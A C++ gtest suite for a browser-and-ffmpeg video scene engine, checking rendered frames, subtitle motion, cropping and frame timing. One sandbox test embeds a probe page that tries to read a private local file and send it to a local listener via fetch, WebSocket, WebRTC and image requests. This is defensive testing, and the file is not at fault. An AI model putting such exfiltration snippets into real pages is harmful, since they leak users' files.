/*
 * Runs the scene engine end to end with a real headless browser and a real ffmpeg, and judges the
 * outcome largely by pixels. The fixture supplies a pool of one tab and a short clip; the browser
 * tests prepare a scene page in the work folder, open it through the engine as a preview frame, a
 * full render or a measurement, and reduce the pictures to grey bytes for comparison. Preparing
 * again with the same work folder changes what an earlier scene value shows, so some tests swap
 * the inputs and keep using their first scene. Pictures pass through files on the way, since
 * ffmpeg does the decoding.
 */
#include "internal/post/render/engine.h"

#include <gtest/gtest.h>

#include <filesystem>
#include <thread>

#include "base/testing/testing.h"
#include "internal/post/render/scene.h"
#include "internal/post/template/registry.h"
#include "platform/cdp/testing.h"

namespace corvanta::post::render {
namespace {

using namespace std::chrono_literals;

// A small grey-scale thumbnail of a picture (or of its lowest third, where subtitles sit), for
// comparing frames across encodings.
std::string Thumb(const std::string& picture, bool lowest_third = false) {
  std::string out = picture + ".gray";
  // Both filters give a fixed size at one byte per pixel: 54 × 96 = 5184 bytes for the whole
  // picture, 54 × 32 = 1728 for the lowest third. Thumbnails of one kind thus compare byte by byte
  // whatever the source size, but the two kinds do not mix.
  std::string filter = lowest_third ? "crop=iw:ih/3:0:ih*2/3,scale=54:32,format=gray" : "scale=54:96,format=gray";
  auto r = ffmpeg::Exec({}, ffmpeg::Default(), "ffmpeg",
                        {"-v", "error", "-y", "-i", picture, "-vf", filter, "-f", "rawvideo", out});
  // EXPECT, not ASSERT: gtest's fatal checks return without a value, which does not compile in a
  // function that returns a string.
  EXPECT_TRUE(r.ok()) << (r.error ? r.error->message() : "");
  return testkit::read_file(out);
}

// Mean absolute difference per byte: {10, 20} against {13, 20} gives (3 + 0) / 2 = 1.5. Empty or
// unequally long inputs answer 255, the largest possible value, so a picture that failed to decode
// never counts as equal.
double MeanDiff(const std::string& a, const std::string& b) {
  if (a.size() != b.size() || a.empty()) return 255;
  double sum = 0;
  // The cast to uint8_t comes first because char may be signed; a grey level of 200 would
  // otherwise read as -56.
  for (size_t i = 0; i < a.size(); ++i) sum += std::abs(int(uint8_t(a[i])) - int(uint8_t(b[i])));
  return sum / double(a.size());
}

// Set up anew for each test. With a single tab in the pool, a tab that the engine failed to give
// back would leave the next capture waiting.
class PostEngine : public ::testing::Test {
 protected:
  void SetUp() override {
    auto p = NewBrowserPool(1);
    // After a fatal failure in SetUp gtest skips the test body, so the tests use `pool` and
    // `video` without checking them.
    ASSERT_TRUE(p) << p.error().message();
    pool = std::move(*p);
    // The folder name holds every character a file URL must encode.
    work = dir.str() + "/a #?%b";
    std::filesystem::create_directories(work);
    video = work + "/clip.mp4";
    // 3 s at 30 pictures a second make 90 pictures of a moving pattern; the sine tone gives the
    // sinks an audio track to mux.
    auto r = ffmpeg::Exec({}, ffmpeg::Default(), "ffmpeg",
                          {"-v",
                           "error",
                           "-y",
                           "-f",
                           "lavfi",
                           "-i",
                           "testsrc2=size=360x640:rate=30:duration=3",
                           "-f",
                           "lavfi",
                           "-i",
                           "sine=frequency=440:duration=3",
                           "-c:v",
                           "libx264",
                           "-preset",
                           "ultrafast",
                           "-pix_fmt",
                           "yuv420p",
                           "-c:a",
                           "aac",
                           "-shortest",
                           video});
    ASSERT_TRUE(r.ok());
  }
  // Puts picture bytes where Thumb and GrayPixels can read them: in the root of the temporary
  // folder, because the name of `work` itself contains a percent sign.
  std::string PNGFile(const std::string& name, const std::string& bytes) {
    std::string p = dir.str() + "/" + name;  // ffmpeg reads "%" in picture names as a pattern
    testkit::write_file(p, bytes);
    return p;
  }
  // White spring-rise subtitles of size 72 at the bottom, 10 % up, laid out over `layout`.
  static SubtitleSpec SpringRise(const char* cues, const char* layout) {
    SubtitleSpec sub;
    sub.presetId = "spring-rise";
    sub.cues = *json::parse(cues);
    sub.style = *json::parse(R"({"size":72,"emRatio":1,"color":"#ffffff","strokeColor":"#000000","strokeWidth":3})");
    sub.params = json::Value::object();
    sub.layout = layout;
    sub.position = "bottom";
    sub.positionY = 10;
    sub.presetJs = testkit::read_file(std::string(CORVANTA_MOTION_PRESETS) + "/spring-rise/preset.js");
    return sub;
  }

  // Members are destroyed in reverse order, so the pool goes before `dir`, which holds the pages
  // its browser opens.
  testkit::TempDir dir;
  std::unique_ptr<BrowserPool> pool;
  std::string work, video;
};

// Compares the encoded video with a preview of the same moment, then with a preview under another
// title, which shows that the comparison can tell titles apart.
TEST_F(PostEngine, TemplateVideoShowsTheFilledTextLikeThePreview) {
  auto reg = tpl::NewRegistryWithRoots({CORVANTA_TEMPLATES_SRC}, "");
  auto d = reg->Get("title-card");
  ASSERT_TRUE(d) << d.error().message();
  SceneInput in;
  in.Template = d->get();
  in.Params = tpl::MergeParams(d->get(), nullptr).values;
  in.Params["title"] = json::Value("春日短片");
  in.VideoPath = video;
  in.VideoWidth = 360;
  in.VideoHeight = 640;
  in.FPS = 10;
  in.Duration = 3;
  in.WorkDir = work;
  auto scene = PrepareScene(in);
  ASSERT_TRUE(scene) << scene.error().message();

  auto owned = NewEngine(pool.get());
  Engine& engine = *owned;
  std::string out = work + "/out/post.mp4";
  auto sink = NewPipeSink({}, ffmpeg::Default(), video, 10, out);
  ASSERT_TRUE(sink);
  std::vector<std::pair<int, int>> seen;
  // The callback runs on the engine's feeder thread. `seen` needs no lock because Render joins
  // that thread before it returns.
  auto r = engine.Render({}, *scene, 1080, 1920, 10, 3, **sink, [&](int a, int b) { seen.emplace_back(a, b); });
  ASSERT_TRUE(r) << r.error().message();
  // The output may be read only after Close, which waits for the encoder to finish the file.
  ASSERT_TRUE((*sink)->Close());
  // 3 s × 10 fps = 30 frames, and the progress count starts at 1, not 0.
  ASSERT_EQ(seen.size(), 30u);
  EXPECT_EQ(seen.front(), std::make_pair(1, 30));
  EXPECT_EQ(seen.back(), std::make_pair(30, 30));

  std::string grab = dir.str() + "/grab.png";
  // Second 2 at 10 fps is the frame with index 20, the same moment that the preview below
  // captures.
  ASSERT_TRUE(ffmpeg::Exec({}, ffmpeg::Default(), "ffmpeg",
                           {"-v", "error", "-y", "-ss", "2", "-i", out, "-frames:v", "1", grab})
                  .ok());
  auto preview = engine.CaptureFrame({}, *scene, 1080, 1920, 2.0);
  ASSERT_TRUE(preview) << preview.error().message();
  double same = MeanDiff(Thumb(grab), Thumb(PNGFile("preview.png", *preview)));

  in.Params["title"] = json::Value("完全不同的标题文字");
  // The returned scene is dropped on purpose: preparing again in the same folder is enough to make
  // the existing `scene` show the new title.
  ASSERT_TRUE(PrepareScene(in));
  auto other = engine.CaptureFrame({}, *scene, 1080, 1920, 2.0);
  ASSERT_TRUE(other);
  double different = MeanDiff(Thumb(grab), Thumb(PNGFile("other.png", *other)));
  // The margin of 3 grey levels allows for lossy encoding. The second check guards against
  // thumbnails too coarse to show the title at all.
  EXPECT_LT(same, 3.0);
  EXPECT_GT(different, same);
}

// Shows first that the scene stands still without subtitles, then that the same two moments differ
// once subtitles are added.
TEST_F(PostEngine, SpringRiseUnitsMoveBetweenFrames) {
  // At 0.6 s the second unit is under way and the last two have not begun; at 1.6 s the spans of
  // all four are over, the last at 1.4 s.
  SubtitleSpec sub = SpringRise(R"([{"start":0.2,"end":2.8,"text":"字幕动效","units":[
      {"text":"字","start":0.2,"end":0.5},{"text":"幕","start":0.5,"end":0.8},
      {"text":"动","start":0.8,"end":1.1},{"text":"效","start":1.1,"end":1.4}]}])",
                                "canvas");
  // No video: the background stands still, so whatever moves is the subtitles.
  SceneInput in;
  in.CanvasWidth = 360;
  in.CanvasHeight = 640;
  in.Duration = 2;
  in.FPS = 10;
  in.WorkDir = work;
  in.BaseScenePath = std::string(CORVANTA_TEMPLATES_SRC) + "/scene/base.html";
  auto scene = PrepareScene(in);
  ASSERT_TRUE(scene) << scene.error().message();
  auto owned = NewEngine(pool.get());
  Engine& engine = *owned;
  auto still_early = engine.CaptureFrame({}, *scene, 360, 640, 0.6);
  auto still_late = engine.CaptureFrame({}, *scene, 360, 640, 1.6);
  ASSERT_TRUE(still_early && still_late);
  // Exactly 0 can be asked for here because both pictures are direct captures that went through no
  // lossy encoder.
  ASSERT_EQ(MeanDiff(Thumb(PNGFile("still-early.png", *still_early)), Thumb(PNGFile("still-late.png", *still_late))),
            0.0);

  in.Subtitle = sub;
  ASSERT_TRUE(PrepareScene(in));
  std::string out = work + "/out/motion.mp4";
  // The scene has no video of its own; the clip is passed to the sink as the base video, for its
  // sound.
  auto sink = NewPipeSink({}, ffmpeg::Default(), video, 10, out);
  ASSERT_TRUE(sink);
  auto r = engine.Render({}, *scene, 360, 640, 10, 2, **sink);
  ASSERT_TRUE(r) << r.error().message();
  ASSERT_TRUE((*sink)->Close());
  std::vector<std::string> grabs;
  for (const char* at : {"0.6", "1.6"}) {
    std::string grab = dir.str() + "/grab-" + at + ".png";
    ASSERT_TRUE(ffmpeg::Exec({}, ffmpeg::Default(), "ffmpeg",
                             {"-v", "error", "-y", "-ss", at, "-i", out, "-frames:v", "1", grab})
                    .ok());
    // Only the lowest third is compared, so the still background above does not dilute the small
    // change made by the text.
    grabs.push_back(Thumb(grab, true));
  }
  EXPECT_GT(MeanDiff(grabs[0], grabs[1]), 0.5);

  // An unknown preset id passes PrepareScene and fails only when the page initialises, so the
  // error is expected from CaptureFrame.
  in.Subtitle->presetId = "missing";
  ASSERT_TRUE(PrepareScene(in));
  auto failed = engine.CaptureFrame({}, *scene, 360, 640, 0.6);
  ASSERT_FALSE(failed);
  EXPECT_EQ(failed.error().message(), "场景初始化失败: 动效字幕预设未注册: missing");
}

// The page tries an absolute file path, a frame, fetch, a web socket, WebRTC and an image request.
// The listener must see none of them, and the flag square must stay dark.
TEST_F(PostEngine, TemplatesReachNoNetworkAndNoFileOutsideTheirFolder) {
  cdptest::Listener net;
  std::string tcp = std::to_string(net.tcp_port), udp = std::to_string(net.udp_port);
  std::string secret = dir.str() + "/private/secret.png";
  std::filesystem::create_directories(dir / "private");
  // The picture is 38 pixels wide, so if it loaded, the page would request the path /size-38 from
  // the listener.
  ASSERT_TRUE(ffmpeg::Exec({}, ffmpeg::Default(), "ffmpeg",
                           {"-v", "error", "-y", "-f", "lavfi", "-i", "color=red:s=38x24", "-frames:v", "1", secret})
                  .ok());
  // The template reports what it could read through the only channel left to it: its own
  // picture (a white square when the private picture loaded).
  std::string html = "<html><head><style>body{margin:0;background:#000}#flag{width:100px;height:100px}</style>";
  html += "</head><body><div id=flag></div><img data-slot=video src=\"{{image}}\" style='width:10px;height:10px'>";
  html += "<img src='file://" + secret + "' onload=\"document.getElementById('flag').style.background='#fff';";
  html += "fetch('http://127.0.0.1:" + tcp + "/size-'+this.naturalWidth).catch(()=>{})\">";
  html += "<iframe src='../../private/secret.png'></iframe><script>";
  html += "try{new WebSocket('ws://127.0.0.1:" + tcp + "/websocket-exfil').onerror=()=>{};}catch(e){}";
  html += "try{const pc=new RTCPeerConnection({iceServers:[{urls:'stun:127.0.0.1:" + udp + "'}]});";
  html += "pc.createDataChannel('x');pc.createOffer().then(o=>pc.setLocalDescription(o));}catch(e){}";
  html += "new Image().src='http://127.0.0.1:" + tcp + "/image';";
  html += "</script></body></html>";
  // The entry lies two folders deep, so "../../private/secret.png", taken from this file, names
  // the same picture as the absolute path.
  std::string entry = dir.write("tpl/1080x1920/probe.html", html);
  tpl::Descriptor d;
  d.ID = "probe";
  d.Entry = entry;
  d.Canvas = {360, 640, 0};
  d.Video = {"slot", "[data-slot=\"video\"]", ""};
  SceneInput in;
  in.Template = &d;
  in.VideoPath = video;
  in.VideoWidth = 360;
  in.VideoHeight = 640;
  in.FPS = 10;
  in.Duration = 1;
  in.WorkDir = work;
  auto scene = PrepareScene(in);
  ASSERT_TRUE(scene) << scene.error().message();
  auto owned = NewEngine(pool.get());
  Engine& engine = *owned;
  auto png = engine.CaptureFrame({}, *scene, 360, 640, 0.5);
  ASSERT_TRUE(png) << png.error().message();
  std::this_thread::sleep_for(2s);  // time for late ICE checks and retries
  // Comparing with an empty list rather than checking the size makes a failure print what the
  // listener received.
  EXPECT_EQ(net.hits(), std::vector<std::string>{});
  std::string flag = Thumb(PNGFile("probe.png", *png));
  // The first thumbnail byte covers about 7 × 7 source pixels in the top left corner, well inside
  // the 100-pixel flag: near 0 while black, near 255 if it turned white.
  EXPECT_LT(uint8_t(flag[0]), 40) << "the private picture loaded";
}

// Grey levels of a picture (or of PNG pictures one after another, read as "image2pipe"), row
// by row.
std::string GrayPixels(const std::string& picture, const std::string& format = "") {
  // Unlike Thumb this does not scale, so pixel (x, y) of picture i is at i × w × h + y × w + x.
  std::string out = picture + ".raw";
  std::vector<std::string> args{"-v", "error", "-y"};
  // Before "-i" the option describes the input; the "-f" after it sets the output format. Without
  // it ffmpeg works out the input format itself.
  if (!format.empty()) args.insert(args.end(), {"-f", format});
  args.insert(args.end(), {"-i", picture, "-f", "rawvideo", "-pix_fmt", "gray", out});
  auto r = ffmpeg::Exec({}, ffmpeg::Default(), "ffmpeg", args);
  EXPECT_TRUE(r.ok()) << (r.error ? r.error->message() : "");
  return testkit::read_file(out);
}

// A stage 360 × 240 at y 60 shows a 9:16 video in cover fit: only rows 200 to 440 of its 640.
TEST_F(PostEngine, ASlotThatCropsTheVideoIsMeasuredAndKeepsMotionSubtitlesInView) {
  std::string html =
      "<html><head><style>body{margin:0;background:#000}.stage{position:absolute;left:0;top:60px;width:360px;"
      "height:240px;overflow:hidden}.stage img{display:block;width:100%;height:100%;object-fit:cover}</style>"
      "</head><body><div class=stage><img data-slot=video src=\"{{image}}\"></div></body></html>";
  tpl::Descriptor d;
  d.ID = "crop";
  d.Entry = dir.write("tpl/360x360/crop.html", html);
  d.Canvas = {360, 360, 0};
  d.Video = {"slot", "[data-slot=\"video\"]", ""};
  SceneInput in;
  in.Template = &d;
  in.VideoWidth = 360;
  in.VideoHeight = 640;
  in.FPS = 10;
  in.Duration = 2;
  in.WorkDir = work;
  auto owned = NewEngine(pool.get());
  Engine& engine = *owned;
  // Without a video the placeholder must measure the same, because the video's width and height
  // stay set in the input.
  for (bool withVideo : {true, false}) {
    in.VideoPath = withVideo ? video : "";
    auto scene = PrepareScene(in);
    ASSERT_TRUE(scene) << scene.error().message();
    auto part = engine.MeasureVisible({}, *scene, 360, 360);
    ASSERT_TRUE(part) << part.error().message();
    EXPECT_NEAR(part->X, 0, 1e-3);
    // The video is as wide as the stage, so cover keeps scale 1 and cuts 640 − 240 = 400 rows,
    // half of them at the top: Y = 0.3125 and H = 0.375.
    EXPECT_NEAR(part->Y, 200.0 / 640, 1e-3);
    EXPECT_NEAR(part->W, 1, 1e-3);
    EXPECT_NEAR(part->H, 240.0 / 640, 1e-3);
  }

  // Without a video (a dark placeholder) the subtitles are the only light pixels: their line
  // ends 10 % of the shown height (24 px) above the stage's bottom edge, whole.
  in.Subtitle = SpringRise(R"([{"start":0,"end":2,"text":"字幕","units":[
      {"text":"字","start":0,"end":0.2},{"text":"幕","start":0.2,"end":0.4}]}])",
                           "slot");
  // The loop's last pass left VideoPath empty, so this scene draws the placeholder.
  auto scene = PrepareScene(in);
  ASSERT_TRUE(scene) << scene.error().message();
  // Both units end by 0.4 s, so 1.5 s is well past their entry.
  auto png = engine.CaptureFrame({}, *scene, 360, 360, 1.5);
  ASSERT_TRUE(png) << png.error().message();
  std::string gray = GrayPixels(PNGFile("motion-crop.png", *png));
  ASSERT_EQ(gray.size(), 360u * 360u);
  int top = -1, bottom = -1;
  // Rows are scanned downwards: the first bright pixel sets `top`, and each later one moves
  // `bottom`. The limit of 200 picks the white fill and passes over the black stroke and dark
  // ground.
  for (int y = 0; y < 360; ++y)
    for (int x = 0; x < 360; ++x)
      if (uint8_t(gray[y * 360 + x]) > 200) {
        if (top < 0) top = y;
        bottom = y;
      }
  ASSERT_GE(top, 0) << "no subtitle in view";
  // The stage covers rows 60 to 300, so the text must start below its middle, 180, and end near
  // 300 − 24 = 276. Laid out over the whole video, whose lower edge is at row 500, it would end at
  // 500 − 64 = 436, outside the picture.
  EXPECT_GT(top, 60 + 120);
  EXPECT_GT(bottom, 300 - 24 - 8);
  EXPECT_LE(bottom, 300 - 24 + 2);
}

// A video whose every picture has a grey level of its own, rendered at its own rate: each
// frame shows the picture due at its time, once, in the video and in its seekable copy, and
// the two renders are the same pictures.
TEST_F(PostEngine, EveryFrameShowsItsOwnPictureAlsoThroughTheSeekableCopy) {
  // Picture N has luma 24 + 2N, so the 90 pictures run from 24 to 202. Coding at crf 1 is needed
  // to keep neighbours two levels apart.
  const std::string levels = work + "/levels.mp4", copy = work + "/levels-seek.mp4";
  ASSERT_TRUE(ffmpeg::Exec({}, ffmpeg::Default(), "ffmpeg",
                           {"-v",
                            "error",
                            "-y",
                            "-f",
                            "lavfi",
                            "-i",
                            "color=black:s=64x64:r=30:d=3,format=yuv420p,geq=lum='24+N*2':cb=128:cr=128",
                            "-f",
                            "lavfi",
                            "-i",
                            "sine=frequency=440:duration=3",
                            "-c:v",
                            "libx264",
                            "-preset",
                            "fast",
                            "-crf",
                            "1",
                            "-c:a",
                            "aac",
                            "-shortest",
                            levels})
                  .ok());
  ASSERT_TRUE(SeekableCopy({}, ffmpeg::Default(), levels, copy));
  // Keeps the frames in memory in order of arrival. The engine calls WritePNG from one feeder
  // thread and joins it before Render returns, so reading `frames` afterwards needs no lock.
  struct Collect : FrameSink {
    std::vector<std::string> frames;
    void Abort() override {}
    Result<std::string> Close() override { return std::string(); }
    Result<void> WritePNG(std::string png) override {
      frames.push_back(std::move(png));
      return {};
    }
  };
  std::vector<std::vector<std::string>> renders;
  for (const std::string& v : {levels, copy}) {
    SceneInput in;
    in.CanvasWidth = 64;
    in.CanvasHeight = 64;
    in.VideoPath = v;
    in.FPS = 30;
    in.Duration = 3;
    in.WorkDir = work;
    in.BaseScenePath = std::string(CORVANTA_TEMPLATES_SRC) + "/scene/base.html";
    auto scene = PrepareScene(in);
    ASSERT_TRUE(scene) << scene.error().message();
    Collect c;
    // The temporary engine lives to the end of the full expression, which outlasts the blocking
    // Render call.
    ASSERT_TRUE(NewEngine(pool.get())->Render({}, *scene, 64, 64, 30, 3, c));
    ASSERT_EQ(c.frames.size(), 90u);
    // All frames through one ffmpeg: their grey pixels one after another.
    std::string all;
    // PNG data marks its own end, so ffmpeg can split the joined bytes into pictures again.
    for (const auto& f : c.frames) all += f;
    std::string g = GrayPixels(PNGFile("levels.png", all), "image2pipe");
    ASSERT_EQ(g.size(), 90u * 64 * 64);
    double last = -1;
    for (size_t i = 0; i < 90; ++i) {
      double mean = 0;
      for (size_t k = i * 64 * 64; k < (i + 1) * 64 * 64; ++k) mean += uint8_t(g[k]);
      mean /= 64.0 * 64;
      // A repeated picture adds nothing to the mean, while the next one adds about two levels.
      // Since 90 frames must rise strictly over 90 pictures, a skipped picture would force a
      // repeat elsewhere and fail too.
      EXPECT_GT(mean, last + 1) << v << ": frame " << i << " shows the picture before it again";
      last = mean;
    }
    renders.push_back(std::move(c.frames));
  }
  // EXPECT_TRUE on the comparison keeps a failure from dumping the PNG bytes of 180 frames.
  EXPECT_TRUE(renders[0] == renders[1]) << "the copy shows other pictures";
}

TEST_F(PostEngine, FrameCountsRoundHalvesUp) {
  // Zero frames are raised to 1; 1.05 × 30 = 31.5 rounds up to 32; a rate of 0 counts as 30, so
  // one second gives 30.
  EXPECT_EQ(FrameCount(0, 30), 1);
  EXPECT_EQ(FrameCount(10.0, 30), 300);
  EXPECT_EQ(FrameCount(1.05, 30), 32);
  EXPECT_EQ(FrameCount(1, 0), 30);
}

}  // namespace
}  // namespace corvanta::post::render
